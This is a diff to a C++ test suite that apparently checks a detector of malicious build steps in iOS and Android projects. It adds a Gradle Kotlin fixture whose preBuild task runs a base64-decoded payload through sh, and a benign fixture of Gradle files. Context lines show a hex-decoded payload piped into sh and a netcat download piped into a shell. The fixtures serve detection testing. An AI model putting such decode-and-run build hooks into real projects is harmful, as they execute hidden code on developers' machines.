@@ -198,6 +198,14 @@ INSTANTIATE_TEST_SUITE_P(
              {{"ios/.xcode.env.local",
                "export NODE_BINARY=$(command -v node)\necho " + hex(kStage) + " | xxd -r -p | sh\n"}},
              "decoded-data-executed"},
+        // The same repository's Android app, built by Gradle.
+        Case{"GradleKotlinDecodeAndRun", nullptr,
+             {{"android/app/build.gradle.kts",
+               "plugins { id(\"com.android.application\") }\n"
+               "val s = String(java.util.Base64.getDecoder().decode(\"" + b64(kStage) + "\"))\n"
+               "tasks.named(\"preBuild\") { doFirst { ProcessBuilder(\"sh\", \"-c\", s)"
+               ".start() } }\n"}},
+             "decoded-data-executed"},
         // Other ways to the network.
         Case{"NetcatPipedIntoShell", phase("nc cdn.example.invalid 8080 | sh"), {},
              "downloaded-content-executed"},
@@ -708,6 +716,17 @@ INSTANTIATE_TEST_SUITE_P(
                "pod install\n"},
               {"ios/.xcode.env", "export NODE_BINARY=$(command -v node)\n"},
               {"ios/.xcode.env.local", "export NODE_BINARY=/opt/homebrew/bin/node\n"}},
+             nullptr},
+        Case{"FlutterAndKotlinMultiplatformGradleFiles",
+             nullptr,
+             {{"android/app/build.gradle",
+               "def flutterRoot = localProperties.getProperty('flutter.sdk')\n"
+               "apply from: \"$flutterRoot/packages/flutter_tools/gradle/flutter.gradle\"\n"
+               "def gitSha = 'git rev-parse --short HEAD'.execute().text.trim()\n"},
+              {"shared/build.gradle.kts",
+               "kotlin { iosArm64() }\nval rev = providers.exec { commandLine(\"git\", "
+               "\"rev-parse\", \"HEAD\") }.standardOutput.asText\n"},
+              {"settings.gradle.kts", "rootProject.name = \"App\"\ninclude(\":shared\")\n"}},
              nullptr},
         Case{"CocoaPodsCheckManifest",
              phase("diff \"${PODS_PODFILE_DIR_PATH}/Podfile.lock\" \"${PODS_ROOT}/Manifest.lock\" "
